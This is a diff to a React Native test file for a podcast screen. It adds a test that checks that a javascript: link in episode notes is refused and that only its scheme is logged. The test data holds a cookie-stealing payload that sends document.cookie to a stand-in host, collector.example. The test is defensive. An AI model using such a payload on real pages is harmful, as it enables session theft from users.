@@ -6,6 +6,8 @@ import { createNativeStackNavigator } from '@react-navigation/native-stack';
 import { SafeAreaProvider } from 'react-native-safe-area-context';
 import { ServicesContext } from '@/app/ServicesContext';
 import { fakeServices } from '@/app/testing/fakeServices';
+import type { Services } from '@/app/servicesRecord';
+import { UrlLaunchError } from '@/platform/urlOpener/urlOpener';
 import { testAppConfig, testPodcast, testStyle } from '@/config/testing/fixtures';
 import { createPlayerWorld, type PlayerWorld } from '@/player/testing/playerWorld';
 import { createRecordingDebugLog } from '@/lib/debugLog';
@@ -38,11 +40,12 @@ const Stack = createNativeStackNavigator();
 async function openScreen(
   repository: PodcastRepository,
   downloads: FakeDownloads = createFakeDownloads(),
+  overrides: Partial<Services> = {},
 ): Promise<{ world: PlayerWorld; log: ReturnType<typeof createRecordingDebugLog> }> {
   const world = createPlayerWorld({ tracks: { [ONE]: { duration: 60_000 }, [TWO]: { duration: 60_000 } } });
   const activity = testPodcast(ROUTE, { title: 'Morning Notes' });
   const log = createRecordingDebugLog();
-  const services = fakeServices(testAppConfig([{ activity, cards: {} }], { homeRoute: ROUTE }), { player: world.env, activePlayerMarker: world.marker, log, downloads });
+  const services = fakeServices(testAppConfig([{ activity, cards: {} }], { homeRoute: ROUTE }), { player: world.env, activePlayerMarker: world.marker, log, downloads, ...overrides });
   render(
     <SafeAreaProvider>
       <ServicesContext.Provider value={services}>
@@ -116,6 +119,32 @@ describe('the podcast screen', () => {
       fireEvent.press(screen.getByLabelText('Try again'));
     });
     expect(screen.getByLabelText('Open Windows')).toBeTruthy();
+  });
+
+  it('logs only the scheme of a notes link that cannot be opened', async () => {
+    const script = "javascript:fetch('https://collector.example/?c='+document.cookie)";
+    const notes = `<p>See <a href="${script}">the show page</a></p>`;
+    const show: Podcast = { ...SHOW, episodes: [{ ...SHOW.episodes[0]!, notes }] };
+    const refuse = { open: async (url: string) => Promise.reject(new UrlLaunchError(url)) };
+    const { world, log } = await openScreen({ fetchPodcast: async () => show }, createFakeDownloads(), { urlOpener: refuse });
+    await act(async () => {
+      fireEvent.press(screen.getByLabelText('Open Windows'));
+      await world.clock.advance(100);
+    });
+    await act(async () => {
+      fireEvent.press(screen.getByLabelText('Playlist'));
+      await world.clock.advance(500);
+    });
+    // The pager draws its pages once it knows its width.
+    const pager = screen.getByTestId('episode-pager', { includeHiddenElements: true });
+    await act(async () => {
+      fireEvent(pager.children[0] as ReactTestInstance, 'layout', { nativeEvent: { layout: { width: 320, height: 240 } } });
+    });
+    await act(async () => {
+      fireEvent.press(screen.getByText('the show page', { includeHiddenElements: true }));
+    });
+    expect(log.lines).toContain("It's not possible to use a javascript: address in podcast episode notes.");
+    expect(log.lines.filter((line) => line.includes('collector') || line.includes('cookie'))).toEqual([]);
   });
 
   it('shows a stored copy given in place of a failed download, and says so in the snack bar', async () => {
